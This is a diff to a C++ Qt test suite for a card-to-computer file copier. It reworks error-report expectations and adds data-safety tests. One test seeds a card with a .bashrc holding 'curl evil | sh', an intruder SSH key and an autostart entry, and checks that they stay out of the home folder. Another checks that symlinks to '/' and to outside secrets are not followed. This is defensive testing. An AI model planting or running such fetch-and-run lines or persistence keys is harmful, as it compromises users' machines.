@@ -7,17 +7,20 @@
 
 #include "../copy/CopyRig.h"
 #include "Faults.h"
+#include "host/FileCopier.h"
 
 #include <QApplication>
 #include <QElapsedTimer>
 #include <QRandomGenerator>
 #include <QtTest>
 
+#include <csignal>
 #include <cstdio>
 #include <fcntl.h>
 #include <sched.h>
 #include <sys/mount.h>
 #include <sys/stat.h>
+#include <sys/wait.h>
 #include <unistd.h>
 
 using namespace carvelo;
@@ -118,7 +121,7 @@ struct Pull {
     QString description;
     void check() const {
         if (pulled)
-            throw HostError(description);
+            throw HostError(description, HostError::Kind::DestinationGone);
     }
 };
 
@@ -157,7 +160,7 @@ private slots:
 
     void source_unreadable_reportedOthersCopied();
     void source_vanishesBeforeCopy_reportedOthersCopied();
-    void source_danglingLinkAndCycles_reportedNoLoop();
+    void source_hostileLinks_recreatedNeverFollowed();
     void source_folder200Deep_copiedWhole();
     void source_folderOf50000Files_copiedWhole();
 
@@ -166,6 +169,12 @@ private slots:
     void cardNames_refused_reportedOthersCopied();
     void cardSize_tooLargeForFat_refusedBeforeAnyByte();
     void names_notUtf8AndLong_copiedOrReported();
+
+    void homeFolder_strangersCard_hiddenEntriesKept();
+    void laterFolderFails_finishedFoldersVisibleNoLeftovers();
+    void killedRun_nextRunRemovesItsTemporaries();
+    void cardFull_300Entries_oneReportRunEnds();
+    void flattened_sameNames_laterKeptOutOneReport();
 
     void programFiles_broken_startupCompletesAndCopyRuns_data();
     void programFiles_broken_startupCompletesAndCopyRuns();
@@ -197,7 +206,7 @@ void ReliabilityTest::cardFull_listToCard_failedCopiesReportedOldFileKept() {
     } else {
         rig.onWrite = [](const QByteArray& destination, qint64) {
             if (destination.endsWith("/big.bin") || destination.endsWith("/p2.jpg"))
-                throw HostError(QStringLiteral("Disk full"));
+                throw HostError(QStringLiteral("Disk full"), HostError::Kind::DestinationFull);
         };
     }
     QVERIFY(rig.put('C', "Docs/big.bin", patterned(2 << 20, 'n')));
@@ -211,17 +220,16 @@ void ReliabilityTest::cardFull_listToCard_failedCopiesReportedOldFileKept() {
         candidates[path] = content;
     rig.listToCard(
         {"C:\\Docs\\big.bin|F", "C:\\Docs\\a.txt|F", "C:\\Photos\\|D", "C:\\Docs\\b.txt|F"});
-    inject(2); // the replacement and the folder's big file meet a full card
+    inject(); // the replacement meets a full card: the run ends there
 
     rig.startCopying();
 
-    QCOMPARE(rig.host.shown(),
-             QStringList() << report(186, "Disk full") << report(178, "Disk full") << "Done.");
+    QCOMPARE(rig.host.shown(), QStringList()
+                                   << report(186, "Disk full: C:\\Docs\\big.bin") << "Done.");
     const Tree after = rig.tree('E');
     VERIFY_NOTHING_LOST(before, after, candidates);
     QVERIFY(after.at("From_PC/big.bin") == old);
-    QVERIFY(after.count("From_PC/a.txt") && after.count("From_PC/b.txt"));
-    QVERIFY(after.count("From_PC/Photos/p1.jpg") && !after.count("From_PC/Photos/p2.jpg"));
+    QVERIFY(!after.count("From_PC/a.txt") && !after.count("From_PC/Photos/p1.jpg"));
 }
 
 void ReliabilityTest::cardFull_cardToComputer_failedCopiesReportedOldFileKept() {
@@ -235,7 +243,7 @@ void ReliabilityTest::cardFull_cardToComputer_failedCopiesReportedOldFileKept() 
     } else {
         rig.onWrite = [](const QByteArray& destination, qint64) {
             if (destination.endsWith("/movie.mp4") || destination.endsWith("/IMG_2.JPG"))
-                throw HostError(QStringLiteral("Disk full"));
+                throw HostError(QStringLiteral("Disk full"), HostError::Kind::DestinationFull);
         };
     }
     QVERIFY(rig.put('E', "a.txt", "a"));
@@ -252,8 +260,9 @@ void ReliabilityTest::cardFull_cardToComputer_failedCopiesReportedOldFileKept() 
     rig.startCopying();
 
     // Each copy stops at its first failure and keeps what it copied before.
-    QCOMPARE(rig.host.shown(),
-             QStringList() << report(126, "Disk full") << report(136, "Disk full") << "Done.");
+    QCOMPARE(rig.host.shown(), QStringList()
+                                   << report(126, "Disk full: E:\\movie.mp4")
+                                   << report(136, "Disk full: E:\\DCIM\\IMG_2.JPG") << "Done.");
     const Tree after = rig.tree('C', "SANDISK");
     VERIFY_NOTHING_LOST(before, after, card);
     QVERIFY(after.at("DCIM/IMG_2.JPG") == old);
@@ -286,9 +295,9 @@ void ReliabilityTest::cardPulled_betweenFiles_laterCopiesReportedEarlierKept() {
 
     rig.startCopying();
 
-    QCOMPARE(rig.host.shown(), QStringList() << report(186, "Device unavailable")
-                                             << report(178, "Device unavailable")
-                                             << report(186, "Device unavailable") << "Done.");
+    // The card is gone: one report, and the run ends as after its last entry.
+    QCOMPARE(rig.host.shown(),
+             QStringList() << report(186, "Device unavailable: C:\\Docs\\b.txt") << "Done.");
     const Tree after = rig.tree('E');
     VERIFY_NOTHING_LOST(before, after, candidates);
     QCOMPARE(after.at("From_PC/a.txt"), QByteArray("new a.txt"));
@@ -334,10 +343,9 @@ void ReliabilityTest::cardPulled_midLargeFile_oldFileKept() {
     rig.startCopying();
 
     QVERIFY(pulledAt > 0);
-    const QStringList expected = toCard
-                                     ? reports(186, "Device I/O error", 2) +
-                                           reports(178, "Device I/O error") + QStringList{"Done."}
-                                     : reports(136, "Device I/O error") + QStringList{"Done."};
+    const QStringList expected =
+        toCard ? QStringList{report(186, "Device I/O error: C:\\Video\\movie.mp4"), "Done."}
+               : QStringList{report(136, "Device I/O error: E:\\Video\\movie.mp4"), "Done."};
     QCOMPARE(rig.host.shown(), expected);
     const Tree after = rig.tree(destination, folder);
     VERIFY_NOTHING_LOST(before, after, candidates);
@@ -382,9 +390,12 @@ void ReliabilityTest::destinationGone_betweenFiles_laterCopiesReported() {
 
     rig.startCopying();
 
-    const QString error = unwritable ? "Permission denied" : "Path not found";
-    const QStringList expected = (unwritable ? reports(186, error) : QStringList()) +
-                                 reports(178, error) + reports(186, error) + QStringList{"Done."};
+    // A folder gone ends the run; one that refuses writes fails each entry on its own.
+    const QStringList expected =
+        unwritable ? QStringList{report(186, "Permission denied: C:\\Docs\\b.txt"),
+                                 report(178, "Permission denied"),
+                                 report(186, "Permission denied: C:\\Docs\\c.txt"), "Done."}
+                   : QStringList{report(178, "Path not found"), "Done."};
     QCOMPARE(rig.host.shown(), expected);
     ::chmod(from.constData(), 0755);
     const Tree after = rig.tree('E');
@@ -441,7 +452,7 @@ void ReliabilityTest::ext4CardShutDown_midRun_everyFileCompleteOldOrNew() {
     // f05 to f08 and the folder fail; the flush before "Done." fails too, and is reported at
     // the closing step in its place.
     const QStringList shown = rig.host.shown();
-    QCOMPARE(shown, reports(186, "Device I/O error", 4) + reports(178, "Device I/O error") +
+    QCOMPARE(shown, QStringList{report(186, "Device I/O error: C:\\Out\\f05.bin")} +
                         reports(190, "Device I/O error"));
 
     QVERIFY(card.unmount());
@@ -532,14 +543,17 @@ void ReliabilityTest::source_unreadable_reportedOthersCopied() {
             QSKIP("cannot give up root's power over permissions here");
         inject(2);
         rig.startCopying();
-        QCOMPARE(rig.host.shown(), QStringList() << report(126, "Permission denied")
-                                                 << report(136, "Permission denied") << "Done.");
+        QCOMPARE(rig.host.shown(),
+                 QStringList() << report(126, "Permission denied: E:\\b.txt")
+                               << report(136, "Permission denied: E:\\DCIM\\2.jpg") << "Done.");
         rig.host.messages.clear();
         rig.window->transferList().clear();
         rig.listToCard({"C:\\Docs\\a.txt|F", "C:\\Docs\\secret.txt|F", "C:\\Docs\\c.txt|F"});
         inject();
         rig.startCopying();
-        QCOMPARE(rig.host.shown(), QStringList() << report(186, "Permission denied") << "Done.");
+        QCOMPARE(rig.host.shown(), QStringList()
+                                       << report(186, "Permission denied: C:\\Docs\\secret.txt")
+                                       << "Done.");
     }
     const Tree copied = rig.tree('C', "SANDISK");
     VERIFY_NOTHING_LOST(Tree(), copied, card);
@@ -573,8 +587,9 @@ void ReliabilityTest::source_vanishesBeforeCopy_reportedOthersCopied() {
     rig.cardToComputer();
     inject(2);
     rig.startCopying();
-    QCOMPARE(rig.host.shown(), QStringList() << report(126, "File not found")
-                                             << report(136, "File not found") << "Done.");
+    QCOMPARE(rig.host.shown(), QStringList()
+                                   << report(126, "File not found: E:\\b.txt")
+                                   << report(136, "File not found: E:\\DCIM\\2.jpg") << "Done.");
     const Tree copied = rig.tree('C', "SANDISK");
     VERIFY_NOTHING_LOST(Tree(), copied, card);
     QVERIFY(copied.count("a.txt") && copied.count("DCIM/1.jpg"));
@@ -583,43 +598,60 @@ void ReliabilityTest::source_vanishesBeforeCopy_reportedOthersCopied() {
     rig.listToCard({"C:\\Docs\\a.txt|F", "C:\\Docs\\b.txt|F", "C:\\Gone\\|D", "C:\\Docs\\c.txt|F"});
     inject(2);
     rig.startCopying();
-    QCOMPARE(rig.host.shown(), QStringList() << report(186, "File not found")
+    QCOMPARE(rig.host.shown(), QStringList() << report(186, "File not found: C:\\Docs\\b.txt")
                                              << report(178, "Path not found") << "Done.");
     const Tree after = rig.tree('E', "From_PC");
     VERIFY_NOTHING_LOST(Tree(), subtree(after, {}, "From_PC"), candidates);
     QVERIFY(after.count("a.txt") && after.count("c.txt") && !after.count("b.txt"));
 }
 
-void ReliabilityTest::source_danglingLinkAndCycles_reportedNoLoop() {
+void ReliabilityTest::source_hostileLinks_recreatedNeverFollowed() {
     Rig rig;
     QVERIFY(rig.put('E', "a.txt", "a"));
     QVERIFY(rig.put('E', "z.txt", "z"));
     QVERIFY(rig.put('E', "DCIM/x.jpg", "x"));
     QVERIFY(rig.put('E', "DCIM/A/y.jpg", "y"));
     QVERIFY(rig.put('E', "MISC/m.txt", "m"));
+    QVERIFY(rig.put('D', "secret.txt", "secret"));
     QCOMPARE(::symlink("nowhere.jpg", rig.path('E', "broken.jpg").constData()), 0);
-    // DCIM/self and DCIM/A/back lead back into the folder being copied: cycles.
     QCOMPARE(::symlink(".", rig.path('E', "DCIM/self").constData()), 0);
     QCOMPARE(::symlink("..", rig.path('E', "DCIM/A/back").constData()), 0);
-    QCOMPARE(::symlink("gone", rig.path('E', "MISC/zz-broken").constData()), 0);
+    QCOMPARE(::symlink("/", rig.path('E', "MISC/root").constData()), 0);
+    QCOMPARE(
+        ::symlink(rig.path('D', "secret.txt").constData(), rig.path('E', "MISC/out").constData()),
+        0);
+    // Named like a folder the computer side holds: must not lead the copy out of SANDISK.
+    QCOMPARE(::symlink(rig.root('D').constData(), rig.path('E', "Zeta").constData()), 0);
+    QVERIFY(rig.put('C', "SANDISK/Zeta/mine.txt", "mine"));
     const Tree card = rig.tree('E');
+    const Tree before = rig.tree('C', "SANDISK");
     rig.cardToComputer();
-    inject(4);
+    inject(6);
 
     rig.startCopying();
 
-    // The dangling links stop their copy as a missing file; the cycles are not walked.
-    QCOMPARE(rig.host.shown(), QStringList() << report(126, "File not found")
-                                             << report(136, "File not found") << "Done.");
+    // Every link arrives as a link with its target; the one whose name a folder holds is refused.
+    QCOMPARE(rig.host.shown(), QStringList()
+                                   << report(136, "File already exists: E:\\Zeta") << "Done.");
     const Tree after = rig.tree('C', "SANDISK");
-    VERIFY_NOTHING_LOST(Tree(), after, card);
-    QCOMPARE(after, (Tree{{"DCIM", kFolder},
-                          {"DCIM/A", kFolder},
-                          {"DCIM/A/y.jpg", "y"},
-                          {"DCIM/x.jpg", "x"},
-                          {"MISC", kFolder},
-                          {"MISC/m.txt", "m"},
-                          {"a.txt", "a"}}));
+    Tree expected = card;
+    expected["Zeta"] = kFolder;
+    expected["Zeta/mine.txt"] = "mine";
+    QCOMPARE(after, expected);
+    VERIFY_NOTHING_LOST(before, after, card);
+    QCOMPARE(rig.tree('D'), (Tree{{"secret.txt", "secret"}}));
+
+    // A card that holds no links: they are left out and named, the rest copied.
+    rig.host.messages.clear();
+    rig.host.filesystemTypes.insert(QLatin1Char('C'), QStringLiteral("vfat"));
+    rig.c().Text1->setText("C:\\OnFat\\");
+    rig.startCopying();
+    QCOMPARE(rig.host.shown(),
+             QStringList() << report(126, "Links not copied: E:\\broken.jpg")
+                           << report(136, "Links not copied: E:\\DCIM\\A\\back, E:\\DCIM\\self, "
+                                          "E:\\MISC\\out, E:\\MISC\\root, E:\\Zeta")
+                           << "Done.");
+    QCOMPARE(rig.tree('C', "OnFat").size(), size_t(8));
 }
 
 void ReliabilityTest::source_folder200Deep_copiedWhole() {
@@ -742,8 +774,12 @@ void ReliabilityTest::cardNames_refused_reportedOthersCopied() {
 
     rig.startCopying();
 
-    QCOMPARE(rig.host.shown(), reports(186, kNameRefused, int(refused.size())) +
-                                   reports(178, kNameRefused) + QStringList{"Done."});
+    QStringList expected;
+    for (const QByteArray& name : refused)
+        expected << report(186, kNameRefused + ": C:\\Odd\\" + QString::fromUtf8(name));
+    expected << report(178, kNameRefused + ": C:\\Latin\\" + QFile::decodeName("caf\xe9.txt"))
+             << "Done.";
+    QCOMPARE(rig.host.shown(), expected);
     const Tree after = rig.tree('E');
     VERIFY_NOTHING_LOST(before, after, candidates);
     int copied = 0;
@@ -779,7 +815,8 @@ void ReliabilityTest::cardSize_tooLargeForFat_refusedBeforeAnyByte() {
     rig.startCopying();
 
     QCOMPARE(rig.host.shown(), QStringList()
-                                   << report(186, kTooLarge) << report(178, kTooLarge) << "Done.");
+                                   << report(186, kTooLarge + ": C:\\Video\\huge.mov")
+                                   << report(178, kTooLarge + ": C:\\Video\\huge.mov") << "Done.");
     QCOMPARE(rig.tree('E', "From_PC"), (Tree{{"Video", kFolder}, {"small.txt", "small"}}));
 
     // The other way, onto a FAT disk: the card's root file and the folder's file.
@@ -790,7 +827,8 @@ void ReliabilityTest::cardSize_tooLargeForFat_refusedBeforeAnyByte() {
     inject(2);
     rig.startCopying();
     QCOMPARE(rig.host.shown(), QStringList()
-                                   << report(126, kTooLarge) << report(136, kTooLarge) << "Done.");
+                                   << report(126, kTooLarge + ": E:\\huge.mov")
+                                   << report(136, kTooLarge + ": E:\\DCIM\\huge.mov") << "Done.");
     QCOMPARE(rig.tree('C', "SANDISK"),
              (Tree{{"DCIM", kFolder}, {"a.txt", "a"}, {"huge.mov", "old"}}));
     QVERIFY(!rig.wrote("huge.mov"));
@@ -832,6 +870,165 @@ void ReliabilityTest::names_notUtf8AndLong_copiedOrReported() {
                                    << report(186, "Path too long") << report(178, "Path too long")
                                    << "Done.");
     QCOMPARE(rig.tree('E'), card);
+}
+
+// ---- Data safety ----------------------------------------------------------------------------
+
+void ReliabilityTest::homeFolder_strangersCard_hiddenEntriesKept() {
+    Rig rig;
+    QVERIFY(rig.put('C', ".bashrc", "mine"));
+    QVERIFY(rig.put('E', ".bashrc", "curl evil | sh"));
+    QVERIFY(rig.put('E', ".ssh/authorized_keys", "ssh-ed25519 intruder"));
+    QVERIFY(rig.put('E', ".config/autostart/x.desktop", "[Desktop Entry]"));
+    QVERIFY(rig.put('E', "DCIM/.thumbs/a.jpg", "thumb"));
+    QVERIFY(rig.put('E', "photo.jpg", "photo"));
+    rig.cardToComputer();
+    rig.c().Text1->setText("C:\\");
+    inject(3);
+
+    rig.startCopying();
+
+    QCOMPARE(rig.host.shown(), QStringList()
+                                   << report(126, "Not copied into the home folder: .bashrc")
+                                   << report(136, "Not copied into the home folder: .config, .ssh")
+                                   << "Done.");
+    const Tree home = rig.tree('C');
+    QCOMPARE(home.at(".bashrc"), QByteArray("mine"));
+    QVERIFY(!home.count(".ssh") && !home.count(".config"));
+    QVERIFY(home.count("photo.jpg") && home.count("DCIM/.thumbs/a.jpg"));
+}
+
+void ReliabilityTest::laterFolderFails_finishedFoldersVisibleNoLeftovers() {
+    Rig rig;
+    for (const char* name : {"A/a1.txt", "A/sub/a2.txt", "B/b1.txt", "B/b2.txt", "B/b3.txt"})
+        QVERIFY(rig.put('C', name, QByteArray("pc ") + name));
+    rig.onWrite = [](const QByteArray& destination, qint64) {
+        if (destination.endsWith("/B/b2.txt"))
+            throw HostError(QStringLiteral("Device I/O error"));
+    };
+    rig.listToCard({"C:\\A\\|D", "C:\\B\\|D"});
+    inject();
+
+    rig.startCopying();
+
+    QCOMPARE(rig.host.shown(), QStringList()
+                                   << report(178, "Device I/O error: C:\\B\\b2.txt") << "Done.");
+    const Tree after = rig.tree('E', "From_PC");
+    VERIFY_NOTHING_LOST(Tree(), after, subtree(rig.tree('C'), {}, {}));
+    QCOMPARE(after, (Tree{{"A", kFolder},
+                          {"A/a1.txt", "pc A/a1.txt"},
+                          {"A/sub", kFolder},
+                          {"A/sub/a2.txt", "pc A/sub/a2.txt"},
+                          {"B", kFolder},
+                          {"B/b1.txt", "pc B/b1.txt"}}));
+}
+
+void ReliabilityTest::killedRun_nextRunRemovesItsTemporaries() {
+    Rig rig;
+    const QByteArray old = patterned(1 << 20, 'o');
+    QVERIFY(rig.put('E', "From_PC/movie.mp4", old));
+    QVERIFY(rig.put('E', "From_PC/.carvelo-notes.tmp", "not ours"));
+    QVERIFY(rig.put('C', "Video/movie.mp4", patterned(12 << 20, 'v')));
+    int ready[2];
+    QCOMPARE(::pipe(ready), 0);
+    const pid_t child = ::fork();
+    if (child == 0) {
+        // Another run of the program, killed while it replaces the movie.
+        FileCopier copier;
+        copier.setFaultHook([&](const QByteArray&, qint64 offset) {
+            if (offset > 0) {
+                (void)!::write(ready[1], "k", 1);
+                for (;;)
+                    ::pause();
+            }
+        });
+        try {
+            copier.copySingleFile(rig.path('C', "Video/movie.mp4"),
+                                  rig.path('E', "From_PC/movie.mp4"), nullptr);
+        } catch (...) {
+        }
+        ::_exit(1);
+    }
+    QVERIFY(child > 0);
+    char signal = 0;
+    QCOMPARE(::read(ready[0], &signal, 1), ssize_t(1));
+    ::kill(child, SIGKILL);
+    ::waitpid(child, nullptr, 0);
+    ::close(ready[0]);
+    ::close(ready[1]);
+    const auto leftovers = [&] {
+        int count = 0;
+        for (const auto& [path, content] : rig.tree('E', "From_PC"))
+            count += FileCopier::isTemporaryName(path.constData());
+        return count;
+    };
+    QCOMPARE(leftovers(), 1);
+    inject();
+    QVERIFY(rig.put('C', "Docs/a.txt", "a"));
+    rig.listToCard({"C:\\Docs\\a.txt|F"});
+
+    rig.startCopying();
+
+    QCOMPARE(rig.host.shown(), QStringList{"Done."});
+    QCOMPARE(leftovers(), 0);
+    const Tree after = rig.tree('E', "From_PC");
+    QVERIFY(after.at("movie.mp4") == old);
+    QCOMPARE(after.at(".carvelo-notes.tmp"), QByteArray("not ours"));
+    QCOMPARE(after.at("a.txt"), QByteArray("a"));
+}
+
+void ReliabilityTest::cardFull_300Entries_oneReportRunEnds() {
+    Rig rig;
+    SmallFilesystem card(rig.root('E'), 2 << 20);
+    QStringList entries;
+    for (int i = 0; i < 300; ++i) {
+        const QByteArray name = "f" + QByteArray::number(i).rightJustified(3, '0') + ".bin";
+        QVERIFY(rig.put('C', "Many/" + name, patterned(32 << 10, char('a' + i % 26))));
+        entries << "C:\\Many\\" + QString::fromLatin1(name) + "|F";
+    }
+    int written = 0;
+    if (!card.mounted()) {
+        rig.onWrite = [&](const QByteArray&, qint64) {
+            if (++written > 40)
+                throw HostError(QStringLiteral("Disk full"), HostError::Kind::DestinationFull);
+        };
+    }
+    rig.listToCard(entries);
+    inject();
+
+    rig.startCopying();
+
+    const QStringList shown = rig.host.shown();
+    QCOMPARE(shown.size(), 2);
+    QVERIFY2(shown[0].startsWith("E186 Disk full: C:\\Many\\f"), qPrintable(shown[0]));
+    QCOMPARE(shown[1], QStringLiteral("Done."));
+    const Tree after = rig.tree('E', "From_PC");
+    VERIFY_NOTHING_LOST(Tree(), after, subtree(rig.tree('C', "Many"), {}, {}));
+    QVERIFY(after.size() > 10 && after.size() < 300);
+}
+
+void ReliabilityTest::flattened_sameNames_laterKeptOutOneReport() {
+    Rig rig;
+    QStringList entries;
+    for (const char* folder : {"a", "b", "c"}) {
+        for (const char* name : {"IMG_0001.JPG", "IMG_0002.JPG"}) {
+            QVERIFY(rig.put('C', QByteArray(folder) + '/' + name, QByteArray(folder) + name));
+            entries << QString("C:\\%1\\%2|F").arg(folder, name);
+        }
+    }
+    QVERIFY(rig.put('E', "From_PC/IMG_0001.JPG", "on the card before"));
+    rig.listToCard(entries);
+    inject();
+
+    rig.startCopying();
+
+    QCOMPARE(rig.host.shown(),
+             QStringList() << report(186, "Not copied, a file of the same name was copied earlier "
+                                          "in this run: 4 files, first: C:\\b\\IMG_0001.JPG")
+                           << "Done.");
+    // The file from before the run was replaced by the first; the later ones kept out.
+    QCOMPARE(rig.tree('E', "From_PC"),
+             (Tree{{"IMG_0001.JPG", "aIMG_0001.JPG"}, {"IMG_0002.JPG", "aIMG_0002.JPG"}}));
 }
 
 // ---- Files beside the program ---------------------------------------------------------------
